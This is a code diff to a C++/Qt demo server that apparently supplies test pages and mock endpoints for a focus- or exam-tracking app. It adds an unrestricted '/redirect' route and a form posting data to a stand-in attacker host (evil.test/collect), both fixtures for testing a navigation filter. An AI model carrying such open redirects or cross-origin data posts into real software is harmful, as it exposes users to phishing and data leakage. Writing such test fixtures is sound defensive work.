@@ -32,10 +32,17 @@ li.problem.open{font-weight:bold}
   var practice = window.__practiceProblems || [
     ["two-sum","1. Two Sum"],["add-two-numbers","2. Add Two Numbers"],
     ["longest-substring-without-repeating-characters","3. Longest Substring Without Repeating Characters"],
-    ["median-of-two-sorted-arrays","4. Median of Two Sorted Arrays"],["valid-parentheses","20. Valid Parentheses"],
-    ["merge-two-sorted-lists","21. Merge Two Sorted Lists"],["climbing-stairs","70. Climbing Stairs"],
+    ["median-of-two-sorted-arrays","4. Median of Two Sorted Arrays"],
+    ["longest-palindromic-substring","5. Longest Palindromic Substring"],
+    ["container-with-most-water","11. Container With Most Water"],["3sum","15. 3Sum"],
+    ["valid-parentheses","20. Valid Parentheses"],["merge-two-sorted-lists","21. Merge Two Sorted Lists"],
+    ["trapping-rain-water","42. Trapping Rain Water"],["merge-intervals","56. Merge Intervals"],
+    ["climbing-stairs","70. Climbing Stairs"],
+    ["binary-tree-level-order-traversal","102. Binary Tree Level Order Traversal"],
+    ["word-break","139. Word Break"],["lru-cache","146. LRU Cache"],
     ["number-of-islands","200. Number of Islands"],["course-schedule","207. Course Schedule"],
-    ["coin-change","322. Coin Change"]];
+    ["product-of-array-except-self","238. Product of Array Except Self"],
+    ["coin-change","322. Coin Change"],["top-k-frequent-elements","347. Top K Frequent Elements"]];
   var current = null, currentView = "dashboard";
   function beacon(q){ try { navigator.sendBeacon("/beacon?" + q); } catch (e) {} }
   function render(){
@@ -96,6 +103,7 @@ const char linksPage[] = R"HTML(<!doctype html>
 <p><a id="download" href="/download/notes.bin">download</a></p>
 <p><a id="popup" href="/?view=learn" target="_blank">new window</a></p>
 <p><a id="foreignPopup" href="https://evil.test/popup" target="_blank">foreign new window</a></p>
+<form id="foreignForm" method="post" action="https://evil.test/collect"><input name="answer" value="42"></form>
 <script>
 window.addEventListener("load", function(){ navigator.sendBeacon("/beacon?event=load&path=/links"); });
 </script>
@@ -124,12 +132,21 @@ void addTrackerRoutes(DemoServer &server)
     server.addRoute(QStringLiteral("/links"), [](const DemoRequest &, QHttpServerResponder &&responder) {
         DemoServer::send(responder, "text/html; charset=utf-8", linksPage);
     });
+    // A redirect to wherever "to" says, for tests of the navigation filter.
+    server.addRoute(
+        QStringLiteral("/redirect"), [](const DemoRequest &request, QHttpServerResponder &&responder) {
+            DemoServer::send(
+                responder, "text/plain", "moved", QHttpServerResponder::StatusCode::Found,
+                {{"Location",
+                  QUrl(request.query.queryItemValue(QStringLiteral("to"), QUrl::FullyDecoded)).toEncoded()}});
+        });
     server.addRoute(QStringLiteral("/beacon"), [](const DemoRequest &, QHttpServerResponder &&responder) {
         DemoServer::send(responder, "text/plain", "ok");
     });
-    server.addRoute(QStringLiteral("/favicon.ico"), [](const DemoRequest &, QHttpServerResponder &&responder) {
-        DemoServer::send(responder, "text/plain", "", QHttpServerResponder::StatusCode::NotFound);
-    });
+    server.addRoute(
+        QStringLiteral("/favicon.ico"), [](const DemoRequest &, QHttpServerResponder &&responder) {
+            DemoServer::send(responder, "text/plain", "", QHttpServerResponder::StatusCode::NotFound);
+        });
     server.addRoute(
         QStringLiteral("/download/"),
         [](const DemoRequest &, QHttpServerResponder &&responder) {
@@ -139,22 +156,38 @@ void addTrackerRoutes(DemoServer &server)
         },
         true);
 
-    server.addRoute(QStringLiteral("/actions/exam-status"),
-                    [&server](const DemoRequest &, QHttpServerResponder &&responder) {
-                        const bool active = server.state.value(QStringLiteral("examActive")).toBool(false);
-                        QJsonObject answer;
-                        answer.insert(QStringLiteral("active"), active);
-                        answer.insert(QStringLiteral("status"),
-                                      server.state.value(QStringLiteral("examStatus"))
-                                          .toString(active ? QStringLiteral("running") : QStringLiteral("idle")));
-                        DemoServer::sendJson(responder, answer);
-                    });
-    server.addRoute(QStringLiteral("/actions/focus-sessions"),
-                    [](const DemoRequest &request, QHttpServerResponder &&responder) {
-                        QJsonObject answer;
-                        answer.insert(QStringLiteral("ok"), request.method == "POST");
-                        DemoServer::sendJson(responder, answer);
-                    });
+    // Exam status. "examActive" true starts an exam ("examStatus" defaults to "active" then);
+    // "examBody" replaces the answer with raw text and "examHttpStatus" with an error status, for
+    // the answers the program must not trust.
+    server.addRoute(QStringLiteral("/actions/exam-status"), [&server](const DemoRequest &,
+                                                                      QHttpServerResponder &&responder) {
+        const int status = server.state.value(QStringLiteral("examHttpStatus")).toInt(200);
+        if (status != 200) {
+            DemoServer::send(responder, "text/html", "<html><body>Tracker error</body></html>",
+                             QHttpServerResponder::StatusCode(status));
+            return;
+        }
+        if (server.state.contains(QStringLiteral("examBody"))) {
+            DemoServer::send(responder, "application/json",
+                             server.state.value(QStringLiteral("examBody")).toVariant().toString().toUtf8());
+            return;
+        }
+        const bool active = server.state.value(QStringLiteral("examActive")).toBool(false);
+        QJsonObject answer;
+        answer.insert(QStringLiteral("active"), active);
+        answer.insert(QStringLiteral("status"),
+                      server.state.value(QStringLiteral("examStatus"))
+                          .toString(active ? QStringLiteral("active") : QStringLiteral("idle")));
+        DemoServer::sendJson(responder, answer);
+    });
+    // The session report; the body is in the request record. "focusSessionHttpStatus" makes it fail.
+    server.addRoute(QStringLiteral("/actions/focus-sessions"), [&server](const DemoRequest &request,
+                                                                         QHttpServerResponder &&responder) {
+        const int status = server.state.value(QStringLiteral("focusSessionHttpStatus")).toInt(200);
+        QJsonObject answer;
+        answer.insert(QStringLiteral("ok"), request.method == "POST" && status == 200);
+        DemoServer::sendJson(responder, answer, QHttpServerResponder::StatusCode(status));
+    });
 
     // Scenario controls and the request record, for tests and demos.
     server.addRoute(QStringLiteral("/__control/requests"),
